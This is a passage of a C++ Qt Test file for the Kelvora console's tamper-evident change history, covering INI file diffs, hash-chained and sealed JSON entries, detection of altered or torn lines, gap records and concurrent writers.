// SPDX-License-Identifier: GPL-3.0-or-later
// Copyright (C) 2026 Kelvora console developers

// The change history below the window: what an entry says of a file's bytes
// before and after, the files each console appends to, the merged reading
// with its chain checks, the gap after a failed write, what counts as a
// change made outside the console, and the values "Show these values" puts
// back; and what another member of the operators' group can do to a
// console's own files: links, replaced files and folders, modes, over-long
// entries and the gaps of consoles that ended before they could record them.
#include "history/ConsoleHistory.h"
#include "history/EntryLineParser.h"
#include "history/EntryRestore.h"
#include "history/EntrySpelling.h"
#include "history/FileChanges.h"
#include "history/HistoryFolder.h"
#include "history/HistoryFolderView.h"
#include "history/HistoryLines.h"
#include "history/HistoryLinesBackward.h"
#include "history/HistoryListing.h"
#include "history/HistoryReader.h"
#include "history/HistoryWriter.h"
#include "history/LineDigest.h"
#include "history/OutsideChanges.h"
#include "support/FileTimes.h"
#include "support/HangWatchdog.h"
#ifdef Q_OS_UNIX
#include "support/OtherUser.h"
#endif
#include "support/PermissionBitsEnforced.h"

#include <QCryptographicHash>
#include <QDeadlineTimer>
#include <QDir>
#include <QFile>
#include <QMap>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>
#include <QThread>

#include <atomic>
#include <functional>

#ifdef Q_OS_UNIX
#include <fcntl.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#endif

using Changes = QList<KeyChange>;
// Columns of a test table are stored by metatype. The optional QByteArray serves fileChanges_data,
// where no value stands for a file that did not exist before the save; the list of qsizetype below
// it serves restoresTargetRows_data, which names rows by their numbers.
Q_DECLARE_METATYPE(std::optional<QByteArray>)
Q_DECLARE_METATYPE(QList<qsizetype>)

class TestHistory : public QObject {
    Q_OBJECT
private slots:
    // Qt Test finds these slots through the meta-object. initTestCase runs once before the others,
    // wherever it stands; a slot whose name ends in _data fills the table of the slot named the
    // same without that ending, which then runs once per row.
    void initTestCase();
    void fileChanges_data();
    void fileChanges();
    void fileDigests();
    void entryRoundTrip();
    void sealedLines();
    void appendsChainedLines();
    void verifyFindsBreaks_data();
    void verifyFindsBreaks();
    void tornLastLineIsNoEntry();
    void followReadsOnlyNewLines();
    void mergesFilesByTimeKeepingFileOrder();
    void unwritableFolderRecordsGap();
    void twoProcessesAppendAtOnce();
    void outsideChanges_data();
    void outsideChanges();
    void restoresDevicePage();
    void restoresTargetRows_data();
    void restoresTargetRows();
    void tornTailReadOnceGrown();
    void mergeTakesChainBeforeClocks();
    void listingBesideAnOverLongLine();
#ifdef Q_OS_UNIX
    void readingsOfManyFilesHoldFewDescriptors(); // the descriptors of /proc
#endif
    void fileReplacedWhileReadIsNotRead();
    void indexAgainstWholeReading_data();
    void indexAgainstWholeReading();
    void queuedBehindFirstReading();
    void closedDuringFirstReading_data();
    void closedDuringFirstReading();
    void fastParserReadsAsQt_data();
    void fastParserReadsAsQt();
    void backwardLinesMatchForward_data();
    void backwardLinesMatchForward();
    void replacedFolderIsNoHidingPlace();
    void overlongEntryLeavesAGap();
    void oneSpellingPerKey_data();
    void oneSpellingPerKey();
    // POSIX only (links, named pipes, modes, other users, processes).
#ifdef Q_OS_UNIX
    void skipsWhatIsNoRegularFile_data();
    void skipsWhatIsNoRegularFile();
    void replacedFileIsNotWritten_data();
    void replacedFileIsNotWritten();
    void anotherMemberPlantsALink();
    void replacedFileWhereNoNewOneCanBeMade();
    void modesOfFilesAndFolder_data();
    void modesOfFilesAndFolder();
    void folderNameThatIsNoFolder_data();
    void folderNameThatIsNoFolder();
    void gapOfAnEndedConsole_data();
    void gapOfAnEndedConsole();
    void gapsOfOthersAreLeftAlone();
    void filesAreTheirNamesBytes_data();
    void filesAreTheirNamesBytes();
#endif

private:
    // The operator's own data folder, where gaps go that the history folder
    // cannot take: a scratch one, not root's.
    QTemporaryDir ownData;
};

namespace {

// The entry most tests start from: two of them differ in device name and time until a test changes
// more. The new text "90" is relied on elsewhere: sealedLines and verifyFindsBreaks alter a
// printed line by replacing exactly "90" in its quotes, so another value here would leave their
// lines undamaged and the tests failing.
HistoryEntry deviceEntry(const QString &device, const QDateTime &time = QDateTime::currentDateTime())
{
    HistoryEntry entry;
    entry.kind = HistoryEntry::Kind::DeviceSave;
    entry.time = time;
    entry.operatorName = QStringLiteral("anna");
    entry.host = QStringLiteral("desk1");
    entry.programVersion = QStringLiteral("1.0");
    entry.file = QStringLiteral("surveillanceunits/Hall.ini");
    entry.unit = QStringLiteral("Hall");
    entry.deviceName = device;
    entry.changes = {KeyChange{QStringLiteral("device1"), QStringLiteral("CaptionInterval"), QStringLiteral("60"),
                               QStringLiteral("90")}};
    // Section, the device's own record, then its limit records. The record here has two fields;
    // tests that look at the interval put a five-field record in its place, with the interval at
    // index 3.
    entry.state = ShownState{QStringLiteral("device1"), {QStringLiteral("1"), device}, {}};
    return entry;
}

// What counts as a console's file in these tests: names ending in .jsonl, sorted. A .pending file
// that keeps a gap is not counted here; namesEnding looks for those.
QStringList historyFiles(const QString &folder)
{
    return QDir(folder).entryList({QStringLiteral("*.jsonl")}, QDir::Files, QDir::Name);
}

// A file that cannot be opened reads as empty bytes, so a wrong path shows up as a failed
// comparison in the caller and not as an error here.
QByteArray readAll(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Truncates and rewrites the file under the same name; the QFile closes at the end of the
// function, so the bytes are out when the caller goes on. The QVERIFY returns from this helper
// alone: the test is then marked as failed, but the caller's next statements still run.
void writeAll(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(bytes);
}

// On a network share mounted through FUSE (these tests run there too) the
// client lets go of a file a moment after it was closed, and until then no
// one may move or remove it: another program that does so right after an
// append tries again for a while, as a person would.
bool triedUntilLetGo(const std::function<bool()> &move)
{
    // The move is tried at least once, and the deadline is looked at only after a failed try. With
    // 20 ms between tries that makes up to about 250 of them in the five seconds. The function
    // handed in therefore has to bear being called again after it failed.
    const QDeadlineTimer deadline(std::chrono::seconds(5));
    while (!move()) {
        if (deadline.hasExpired())
            return false;
        QThread::msleep(20);
    }
    return true;
}

#ifdef Q_OS_UNIX
constexpr uid_t kOperator = 4242;    // another operator, whose own files these are not
constexpr uid_t kOtherMember = 4243; // another member of the operators' group
constexpr gid_t kOperators = 4300;

// Asks for the effective user, since that is the one the kernel goes by when a test gives files
// away with chown or switches to another user.
bool isRoot()
{
    return ::geteuid() == 0;
}
#endif

// The entries of one history file, as they read.
QList<HistoryEntry> entriesOf(const QString &path)
{
    // Reads the file without HistoryReader, so neither sequence numbers nor digests nor seals are
    // checked here. What does not parse is left out silently, such as the empty piece that split
    // leaves after the last line end: a size of 2 means two readable entries.
    QList<HistoryEntry> entries;
    for (const QByteArray &line : readAll(path).split('\n'))
        if (const std::optional<HistoryEntry> entry = HistoryEntry::fromJsonLine(line))
            entries << *entry;
    return entries;
}

// Every entry of a folder whose name ends so, whatever kind of entry.
QStringList namesEnding(const QString &folder, const QString &suffix)
{
    // System brings in links to nothing and named pipes, Hidden the names that begin with a dot.
    // An empty answer therefore means that nothing with this ending is left in the folder, of
    // whatever type.
    return QDir(folder).entryList({u'*' + suffix}, QDir::AllEntries | QDir::System | QDir::Hidden, QDir::Name);
}

// An entry whose one value is escaped in JSON to more than the longest line.
HistoryEntry overlongEntry()
{
    // The bound is 67108864 bytes. A sixth of it is 11184810, and 1024 more makes 11185834
    // characters, which are escaped to 67115004 bytes: the one value is already 6140 bytes over
    // the bound, whatever the other fields take.
    HistoryEntry entry = deviceEntry(QStringLiteral("Overlong"));
    // Each control character takes six bytes: \u0001.
    entry.changes.first().newText = QString(qsizetype(HistoryEntry::maxLineBytes / 6 + 1024), QChar(1));
    return entry;
}

#ifdef Q_OS_UNIX
// The mode is set last and by chmod, because the umask trims what mkpath creates and a change of
// owner may clear the set-group-ID bit. Giving a folder to another owner needs root, so both
// callers skip the test before they get here when they are not root.
void makeFolder(const QString &path, uid_t owner, gid_t group, mode_t mode)
{
    QVERIFY(QDir().mkpath(path));
    QCOMPARE(::chown(QFile::encodeName(path).constData(), owner, group), 0);
    QCOMPARE(::chmod(QFile::encodeName(path).constData(), mode), 0);
}
#endif

// The wording alone, for comparison with the expected texts. An empty list is how the tests say
// that a reading found nothing wrong with the numbers, the chain and the seals of the files.
QStringList problemTexts(const HistoryReader &reader)
{
    QStringList texts;
    for (const HistoryReader::Problem &problem : reader.problems())
        texts << problem.what;
    return texts;
}

} // namespace

// The expected changes are compared in order. In the rows that have both kinds, a key that the new
// bytes hold stands before a key that only the old bytes held, whatever their names: New1's y
// comes before gone's x.
void TestHistory::fileChanges_data()
{
    QTest::addColumn<std::optional<QByteArray>>("before");
    QTest::addColumn<QByteArray>("after");
    QTest::addColumn<Changes>("changes");
    QTest::addColumn<QStringList>("added");
    QTest::addColumn<QStringList>("removed");

    // An empty optional on the left means that the key was not there before, one on the right that
    // it is gone now. That is another thing than a key whose text is empty, so additions and
    // removals pass std::nullopt and not an empty string.
    const auto key = [](const char *section, const char *name, std::optional<QString> old, std::optional<QString> now) {
        return KeyChange{QString::fromUtf8(section), QString::fromUtf8(name), old, now};
    };
    // The text is all that stands between the equals sign and the line end. From k= "old" followed
    // by a blank and CR LF comes a blank, the quoted word and a blank; the CR LF is no part of it.
    // The history has to show what was in the file, so nothing is trimmed.
    QTest::newRow("value text kept whole: blanks and quotes")
        << std::optional<QByteArray>("[a]\r\nk= \"old\" \r\nother=1\r\n") << QByteArray("[a]\r\nk=\"new\"  \r\nother=1\r\n")
        << Changes{key("a", "k", QStringLiteral(" \"old\" "), QStringLiteral("\"new\"  "))} << QStringList()
        << QStringList();
    QTest::newRow("a value longer than reads take is not cut")
        << std::optional<QByteArray>("[a]\nk=1\n") << QByteArray("[a]\nk=" + QByteArray(3000, 'x') + "\n")
        << Changes{key("a", "k", QStringLiteral("1"), QString(3000, u'x'))} << QStringList() << QStringList();
    QTest::newRow("keys added and removed; comments are no keys")
        << std::optional<QByteArray>("[a]\n; note\nold=1\n") << QByteArray("[a]\n; other note\nnew=2\n")
        << Changes{key("a", "new", std::nullopt, QStringLiteral("2")), key("a", "old", QStringLiteral("1"), std::nullopt)}
        << QStringList() << QStringList();
    // A section that appears or goes is reported twice over: by its name in the section lists, and
    // key by key in the changes, so its values are on record too.
    QTest::newRow("sections added and removed")
        << std::optional<QByteArray>("[a]\nk=1\n[gone]\nx=1\n") << QByteArray("[a]\nk=1\n[New1]\ny=2\n")
        << Changes{key("New1", "y", std::nullopt, QStringLiteral("2")), key("gone", "x", QStringLiteral("1"), std::nullopt)}
        << QStringList{QStringLiteral("New1")} << QStringList{QStringLiteral("gone")};
    // Names are compared without letter case and the first one wins. In the old bytes K=2 is a
    // second k of [a], and [A] is a second [a]. Its k goes from 3 to 4 as well, but only the first
    // k, from 1 to 5, may be reported.
    QTest::newRow("the first key and section of a name are the ones read")
        << std::optional<QByteArray>("[a]\nk=1\nK=2\n[A]\nk=3\n") << QByteArray("[a]\nk=5\nK=2\n[A]\nk=4\n")
        << Changes{key("a", "k", QStringLiteral("1"), QStringLiteral("5"))} << QStringList() << QStringList();
    // Fifty sections s0 to s49 that hold their own number; just s25 gets 99 in the new bytes. The
    // expected result is that one change, found between long runs of equal sections on both sides.
    QByteArray many, changed;
    for (int n = 0; n < 50; ++n) {
        many += "[s" + QByteArray::number(n) + "]\r\nk=" + QByteArray::number(n) + "\r\n";
        changed += "[s" + QByteArray::number(n) + "]\r\nk=" + QByteArray::number(n == 25 ? 99 : n) + "\r\n";
    }
    QTest::newRow("one key among many sections") << std::optional<QByteArray>(many) << changed
                                                 << Changes{key("s25", "k", QStringLiteral("25"), QStringLiteral("99"))}
                                                 << QStringList() << QStringList();
    // The line k=2 itself is untouched, yet the key counts as removed from b and added to B2,
    // because a change names its key together with the section it stands in.
    QTest::newRow("a section's line changed, and its name with it")
        << std::optional<QByteArray>("[a]\nk=1\n[b]\nk=2\n[c]\nk=3\n") << QByteArray("[a]\nk=1\n[B2]\nk=2\n[c]\nk=3\n")
        << Changes{key("B2", "k", std::nullopt, QStringLiteral("2")), key("b", "k", QStringLiteral("2"), std::nullopt)}
        << QStringList{QStringLiteral("B2")} << QStringList{QStringLiteral("b")};
    // One CR LF becomes LF while the value stays 1. The line end belongs to no value, so the bytes
    // differ and the list of changes is still empty.
    QTest::newRow("a line end changed, no text") << std::optional<QByteArray>("[a]\r\nk=1\r\n[b]\r\nx=1\r\n")
                                                 << QByteArray("[a]\r\nk=1\n[b]\r\nx=1\r\n") << Changes()
                                                 << QStringList() << QStringList();
    // The old last line x=1 gains a line end when y=2 is written after it. Its text is the same
    // with and without the line end, so y is the sole change.
    QTest::newRow("a key added to the last line, which had no line end")
        << std::optional<QByteArray>("[a]\nk=1\n[b]\nx=1") << QByteArray("[a]\nk=1\n[b]\nx=1\ny=2\n")
        << Changes{key("b", "y", std::nullopt, QStringLiteral("2"))} << QStringList() << QStringList();
    // A key above the first section header belongs to no section and is reported with an empty
    // section name.
    QTest::newRow("keys above the first section")
        << std::optional<QByteArray>("top=1\n[a]\nk=1\n") << QByteArray("top=2\n[a]\nk=1\n")
        << Changes{key("", "top", QStringLiteral("1"), QStringLiteral("2"))} << QStringList() << QStringList();
    // With no file before, every key of the new bytes is an addition and every section a new one.
    QTest::newRow("a file created") << std::optional<QByteArray>() << QByteArray("[general]\nNumberOf=1\n")
                                    << Changes{key("general", "NumberOf", std::nullopt, QStringLiteral("1"))}
                                    << QStringList{QStringLiteral("general")} << QStringList();
    QTest::newRow("nothing changed but a comment") << std::optional<QByteArray>("[a]\nk=1\n")
                                                   << QByteArray("; hello\n[a]\nk=1\n") << Changes() << QStringList()
                                                   << QStringList();
}

void TestHistory::fileChanges()
{
    QFETCH(std::optional<QByteArray>, before);
    QFETCH(QByteArray, after);
    QFETCH(Changes, changes);
    QFETCH(QStringList, added);
    QFETCH(QStringList, removed);
    const FileChanges found(before, after);
    QCOMPARE(found.changes(), changes);
    QCOMPARE(found.sectionsAdded(), added);
    QCOMPARE(found.sectionsRemoved(), removed);
}

// The digests are SHA-256 over the files' whole bytes, in lower-case hexadecimal. The merged
// reading recognises by these texts which save started from the state another one left, so two
// consoles have to spell the digest of the same bytes alike. A file that did not exist has an
// empty digest before.
void TestHistory::fileDigests()
{
    const QByteArray before("[a]\nk=1\n"), after("[a]\nk=2\n");
    const FileChanges changes(before, after);
    QCOMPARE(changes.digestBefore(), QString::fromLatin1(QCryptographicHash::hash(before, QCryptographicHash::Sha256).toHex()));
    QCOMPARE(changes.digestAfter(), QString::fromLatin1(QCryptographicHash::hash(after, QCryptographicHash::Sha256).toHex()));
    QCOMPARE(FileChanges(std::nullopt, after).digestBefore(), QString());
}

// An entry goes to its line and back, and the line made from the entry read back must equal the
// first one byte for byte. That matters because the next entry in a file carries the digest of the
// line before it, not of the fields.
void TestHistory::entryRoundTrip()
{
    HistoryEntry entry = deviceEntry(QStringLiteral("HallTemperature"));
    // An offset of 7200 seconds prints as +02:00, and the 250 milliseconds have to stay: the
    // reader of an entry learns the console's own wall clock, not just the moment.
    entry.time = QDateTime(QDate(2026, 12, 15), QTime(9, 30, 1, 250), Qt::OffsetFromUTC, 7200);
    // Covers two things at once: an old side that is absent, and a new text with a leading blank
    // and quotes, which JSON has to escape.
    entry.changes << KeyChange{QStringLiteral("HallTemperatureLimits2"), QStringLiteral("priority"), std::nullopt,
                               QStringLiteral(" \"3\"")};
    entry.sectionsAdded = {QStringLiteral("HallTemperatureLimits2")};
    entry.digestBefore = QStringLiteral("ab");
    entry.digestAfter = QStringLiteral("cd");
    entry.state.records = {{QStringLiteral("1"), QStringLiteral("8:00")}};
    const QByteArray line = entry.jsonLine();
    // The history files are split at line ends, so a line end inside the printed entry would cut
    // it into two lines, neither of them an entry.
    QVERIFY(!line.contains('\n'));
    QVERIFY(line.contains("\"time\":\"2026-12-15T09:30:01.250+02:00\""));
    const std::optional<HistoryEntry> back = HistoryEntry::fromJsonLine(line);
    QVERIFY(back);
    QCOMPARE(back->jsonLine(), line);
    QCOMPARE(back->changes, entry.changes);
    QCOMPARE(back->state, entry.state);
    QCOMPARE(back->time, entry.time);
    // The first is JSON cut short, the second is complete JSON with a kind that no entry has. Both
    // give no entry at all, not one filled up with defaults.
    QVERIFY(!HistoryEntry::fromJsonLine("{\"seq\":1"));
    QVERIFY(!HistoryEntry::fromJsonLine("{\"seq\":1,\"kind\":\"nonsense\",\"time\":\"2026-12-15T09:30:01\"}"));
}

void TestHistory::sealedLines()
{
    const QByteArray line = deviceEntry(QStringLiteral("A")).jsonLine();
    // Three answers are told apart: no value for a line that has no seal, true for a seal that
    // fits its line, false for one that does not.
    QCOMPARE(HistoryEntry::sealHolds(line), std::nullopt);
    const QByteArray sealed = HistoryEntry::sealed(line);
    // The seal goes in as the last member: the closing brace comes off, the member is added and
    // the brace put back. The bytes of the entry before it stay as they were, and the line grows
    // by the fixed sealBytes.
    QVERIFY(sealed.startsWith(line.chopped(1) + ",\"seal\":\""));
    QCOMPARE(sealed.size(), line.size() + HistoryEntry::sealBytes);
    QCOMPARE(HistoryEntry::sealHolds(sealed), std::optional<bool>(true));
    // Read back, the entry prints as its line held it, its seal as it was.
    QCOMPARE(HistoryEntry::fromJsonLine(sealed)->jsonLine(), sealed);
    QCOMPARE(HistoryEntry::fromJsonLine(line)->jsonLine(), line);
    // The new text changes from 90 to 91 while the seal stays, so seal and line no longer agree.
    QByteArray altered = sealed;
    altered.replace("\"90\"", "\"91\"");
    QCOMPARE(HistoryEntry::sealHolds(altered), std::optional<bool>(false));
    // Reading the altered line and printing it again keeps the seal that was read. Were a new one
    // made on printing, the alteration would be sealed over and look genuine.
    QCOMPARE(HistoryEntry::sealHolds(HistoryEntry::fromJsonLine(altered)->jsonLine()), std::optional<bool>(false));
    // A value that spells the member is escaped: only the member itself counts.
    HistoryEntry tricky = deviceEntry(QStringLiteral("B"));
    tricky.changes.first().newText = QStringLiteral("\"seal\":\"%1\"").arg(QString(64, u'0'));
    QCOMPARE(HistoryEntry::sealHolds(tricky.jsonLine()), std::nullopt);
    QCOMPARE(HistoryEntry::sealHolds(HistoryEntry::sealed(tricky.jsonLine())), std::optional<bool>(true));
}

void TestHistory::appendsChainedLines()
{
    QTemporaryDir dir;
    // The folder does not exist yet; the first append has to make it.
    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
    HistoryWriter writer(folder);
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
    const QStringList files = historyFiles(folder);
    QCOMPARE(files.size(), 1);
    // The file name carries the login name and, further on, the process number, so that a reader
    // can tell whose console wrote it. gapOfAnEndedConsole later looks for the process number in
    // the same way.
    QVERIFY(files.first().contains(u'-' + HistoryWriter::loginName() + u'-'));
    QVERIFY(files.first().contains(QString::number(QCoreApplication::applicationPid())));
    const QList<QByteArray> lines = readAll(folder + u'/' + files.first()).split('\n');
    QCOMPARE(lines.size(), 3); // two whole lines
    // An empty last piece shows that the second entry ended with a line end. Without it the file
    // would have a torn last line.
    QVERIFY(lines.last().isEmpty());
    const std::optional<HistoryEntry> first = HistoryEntry::fromJsonLine(lines[0]);
    const std::optional<HistoryEntry> second = HistoryEntry::fromJsonLine(lines[1]);
    QVERIFY(first && second);
    QCOMPARE(first->sequence, 1);
    // The first entry of a file has nothing before it and names an empty digest. From the second
    // on, an entry carries the digest of the previous line as it stands in the file, without its
    // line end.
    QCOMPARE(first->previousDigest, QString());
    QCOMPARE(second->sequence, 2);
    QCOMPARE(second->previousDigest, HistoryEntry::lineDigest(lines[0]));
    // A second console in the same process (a restart) writes a file of its own.
    HistoryWriter other(folder);
    QCOMPARE(other.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
    QCOMPARE(historyFiles(folder).size(), 2);
    HistoryReader reader(folder);
    // Three entries over two files and no problem: numbers and chain start anew in each file, so
    // the second writer's entry is number 1 again and is linked to nothing in the first file.
    QCOMPARE(reader.follow().size(), 3);
    QCOMPARE(problemTexts(reader), QStringList());
}

void TestHistory::verifyFindsBreaks_data()
{
    QTest::addColumn<QString>("damage");
    QTest::addColumn<QString>("found");
    QTest::newRow("an entry removed") << "remove" << "line 2 has sequence number 3 where 2 was due";
    // The second line is altered, but the third is named: it holds the digest of the second line
    // as it was written, and that no longer fits the line standing there.
    QTest::newRow("an entry altered") << "alter" << "line 3 does not follow the line before it";
    QTest::newRow("two entries swapped") << "swap" << "line 2 has sequence number 3 where 2 was due";
    QTest::newRow("an entry no longer JSON") << "garble" << "line 2 is no history entry";
    // Nothing follows the last line, so no later digest can show that it changed; its own seal has
    // to. A changed value, a seal taken out and a seal cut short are all to be reported with the
    // same words.
    const char *const lastAltered = "line 4, the last of its file, was altered after it was written";
    QTest::newRow("the last entry altered") << "alter last" << lastAltered;
    QTest::newRow("the last entry's seal taken out") << "unseal last" << lastAltered;
    QTest::newRow("the last entry's seal cut") << "cut seal" << lastAltered;
}

void TestHistory::verifyFindsBreaks()
{
    QFETCH(QString, damage);
    QFETCH(QString, found);
    QTemporaryDir dir;
    QString path;
    {
        // Ended before the file is damaged: Windows lets no other program
        // write a running console's file.
        HistoryWriter writer(dir.path());
        for (const char *device : {"A", "B", "C", "D"})
            QCOMPARE(writer.append(deviceEntry(QString::fromLatin1(device))), std::nullopt);
        path = writer.currentFile();
    }
    // The split leaves an empty piece behind the last line end. It is dropped here so that the
    // join further down, which adds one line end, restores the very same bytes apart from the
    // damage.
    QList<QByteArray> lines = readAll(path).split('\n');
    lines.removeLast();
    {
        // The undamaged file is read first. If it already showed a problem, the one found after
        // the damage would prove nothing.
        HistoryReader whole(dir.path());
        whole.follow();
        QCOMPARE(problemTexts(whole), QStringList());
    }
    if (damage == u"remove")
        lines.removeAt(1);
    else if (damage == u"alter")
        lines[1].replace("\"90\"", "\"95\"");
    else if (damage == u"swap")
        lines.swapItemsAt(1, 2);
    else if (damage == u"alter last")
        lines[3].replace("\"90\"", "\"95\"");
    else if (damage == u"unseal last")
        lines[3] = lines[3].left(lines[3].indexOf(",\"seal\":")) + '}';
    else if (damage == u"cut seal")
        lines[3].remove(lines[3].size() - 10, 4);
    else
        lines[1].chop(3);
    writeAll(path, lines.join('\n') + '\n');
    HistoryReader reader(dir.path());
    reader.follow();
    const QStringList problems = problemTexts(reader);
    // Only the beginning of the first problem is compared, since one damaged line can upset the
    // lines after it as well and lead to further problems.
    QVERIFY2(!problems.isEmpty() && problems.first().startsWith(found), qPrintable(problems.join(u'\n')));
    QVERIFY(!reader.breaks().isEmpty());
}

void TestHistory::tornLastLineIsNoEntry()
{
    QTemporaryDir dir;
    QString path;
    {
        HistoryWriter writer(dir.path());
        QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
        QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
        path = writer.currentFile();
    }
    // Cutting ten bytes from the end takes the line end and the last nine characters of the second
    // entry. The first line stays whole.
    const QByteArray whole = readAll(path);
    // A crash mid-append: the second line lost its end and its last bytes.
    writeAll(path, whole.left(whole.size() - 10));
    HistoryReader reader(dir.path());
    const QList<HistoryReader::ReadEntry> entries = reader.follow();
    QCOMPARE(entries.size(), 1);
    QCOMPARE(entries.first().entry.deviceName, QStringLiteral("A"));
    QCOMPARE(reader.problems().size(), 1);
    QVERIFY(reader.problems().first().torn);
    QCOMPARE(reader.problems().first().what, QStringLiteral("line 2 is torn (a write cut short)"));
    // A torn line is listed as a problem but not as a break: a console that stops in the middle of
    // a write leaves one behind, and no finished entry was altered or taken away.
    QVERIFY(reader.breaks().isEmpty());
}

// The reader remembers how far it got in each file: follow gives just the entries added since the
// last call, while entries keeps all of them. The first call finds no file yet, and the one made
// afterwards must still be picked up.
void TestHistory::followReadsOnlyNewLines()
{
    QTemporaryDir dir;
    HistoryWriter writer(dir.path());
    HistoryReader reader(dir.path());
    QCOMPARE(reader.follow().size(), 0);
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
    QCOMPARE(reader.follow().size(), 1);
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
    const QList<HistoryReader::ReadEntry> fresh = reader.follow();
    QCOMPARE(fresh.size(), 1);
    QCOMPARE(fresh.first().entry.deviceName, QStringLiteral("B"));
    QCOMPARE(reader.entries().size(), 2);
    QCOMPARE(problemTexts(reader), QStringList());
}

void TestHistory::mergesFilesByTimeKeepingFileOrder()
{
    QTemporaryDir dir;
    const QDateTime t0(QDate(2026, 12, 1), QTime(10, 0), Qt::UTC);
    HistoryWriter first(dir.path());
    HistoryWriter second(dir.path());
    // The first console's clock steps back between its two entries: its file's
    // order stands.
    QCOMPARE(first.append(deviceEntry(QStringLiteral("1a"), t0.addSecs(10))), std::nullopt);
    QCOMPARE(first.append(deviceEntry(QStringLiteral("1b"), t0.addSecs(5))), std::nullopt);
    QCOMPARE(second.append(deviceEntry(QStringLiteral("2a"), t0.addSecs(1))), std::nullopt);
    QCOMPARE(second.append(deviceEntry(QStringLiteral("2b"), t0.addSecs(20))), std::nullopt);
    HistoryReader reader(dir.path());
    QStringList order;
    for (const HistoryReader::ReadEntry &read : reader.follow())
        order << read.entry.deviceName;
    // In seconds after t0 the first file holds 10 and 5, the second 1 and 20. By time alone 1b at
    // 5 would come before 1a at 10. The order within a file wins: 2a at 1, 1a at 10, then 1b in
    // spite of its earlier time, then 2b at 20. The entries carry no digests, so no chain plays a
    // part.
    QCOMPARE(order, (QStringList{"2a", "1a", "1b", "2b"}));
}

void TestHistory::unwritableFolderRecordsGap()
{
    QTemporaryDir dir;
    const PermissionBitsEnforced bits;
    HistoryWriter writer(dir.path());
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
    // Both ways of writing have to be closed: without write permission on the folder no new file
    // can be made, and without it on the file nothing can be appended. The folder keeps its read
    // and search permission, so its names can still be looked up.
    QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::ExeOwner));
    QVERIFY(QFile::setPermissions(writer.currentFile(), QFile::ReadOwner));
    const std::optional<QString> failure = writer.append(deviceEntry(QStringLiteral("B")));
    QVERIFY(failure);
    QCOMPARE(*failure, QStringLiteral("Permission denied"));
    // A second failure makes no second gap. It is counted with the first, and the gap entry
    // written later speaks of 2 entries.
    QVERIFY(writer.append(deviceEntry(QStringLiteral("C"))));
    QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    QVERIFY(QFile::setPermissions(writer.currentFile(), QFile::ReadOwner | QFile::WriteOwner));
    // The first append that works writes two lines, the gap and then its own entry. That gives the
    // three entries A, gap and D, numbered and chained without a break, which is why no problem is
    // expected.
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("D"))), std::nullopt);
    HistoryReader reader(dir.path());
    const QList<HistoryReader::ReadEntry> entries = reader.follow();
    QCOMPARE(entries.size(), 3);
    QCOMPARE(entries[0].entry.deviceName, QStringLiteral("A"));
    QCOMPARE(entries[1].entry.kind, HistoryEntry::Kind::Gap);
    // The gap's text holds the count, then the times it lies between, then the reason. The times
    // depend on the clock, so the test compares the beginning and the end.
    QVERIFY2(entries[1].entry.gap.startsWith(u"2 entries missing between "), qPrintable(entries[1].entry.gap));
    QVERIFY(entries[1].entry.gap.endsWith(u": Permission denied"));
    QCOMPARE(entries[2].entry.deviceName, QStringLiteral("D"));
    QCOMPARE(problemTexts(reader), QStringList());
}

void TestHistory::twoProcessesAppendAtOnce()
{
    // Two consoles, each a process of the writer tool, append at once into one folder.
    QTemporaryDir dir;
    constexpr int kEntries = 200;
    QProcess one, two;
    // Both processes are started before either is waited for; started and awaited in turn they
    // would never write at the same time.
    for (QProcess *process : {&one, &two})
        process->start(QStringLiteral(KELVORA_HISTORY_WRITER), {dir.path(), QString::number(kEntries)});
    for (QProcess *process : {&one, &two}) {
        QVERIFY(process->waitForFinished(60000));
        QCOMPARE(process->exitCode(), 0);
    }
    QCOMPARE(historyFiles(dir.path()).size(), 2);
    HistoryReader reader(dir.path());
    // Each process writes 200 entries into a file of its own, 400 in all. The empty list of
    // problems says that no line of one ended up in or over a line of the other.
    QCOMPARE(reader.follow().size(), 2 * kEntries);
    QCOMPARE(problemTexts(reader), QStringList());
}

// Two states are on record when a row is tried, interval 60 and then 90. 90 is the last one and 60
// an earlier one, which a console with another clock may take for the newer, so neither is an
// outside change. 30 was never recorded, and the difference is told against the last state: 90 to
// 30.
void TestHistory::outsideChanges_data()
{
    QTest::addColumn<QStringList>("shownRecord");
    QTest::addColumn<bool>("seen");
    QTest::addColumn<Changes>("differences");
    QTest::newRow("as last recorded") << QStringList{"1", "T", "Temperature", "90", "0"} << false << Changes();
    QTest::newRow("as an older entry left it (another clock)")
        << QStringList{"1", "T", "Temperature", "60", "0"} << false << Changes();
    QTest::newRow("changed outside")
        << QStringList{"1", "T", "Temperature", "30", "0"} << true
        << Changes{KeyChange{"device1", "CaptionInterval", QStringLiteral("90"), QStringLiteral("30")}};
}

void TestHistory::outsideChanges()
{
    QFETCH(QStringList, shownRecord);
    QFETCH(bool, seen);
    QFETCH(Changes, differences);
    OutsideChanges recorded;
    HistoryEntry older = deviceEntry(QStringLiteral("T"));
    // All five fields are filled in, because the expected difference names the key CaptionInterval
    // for the fourth of them. The newer entry is a copy that differs in that field alone.
    older.state.record = QStringList{"1", "T", "Temperature", "60", "0"};
    HistoryEntry newer = older;
    newer.state.record[3] = QStringLiteral("90");
    recorded.add(older);
    recorded.add(newer);
    const ShownState shown{QStringLiteral("device1"), shownRecord, {}};
    const auto change = recorded.changeSeen(older.file, QStringLiteral("T"), shown);
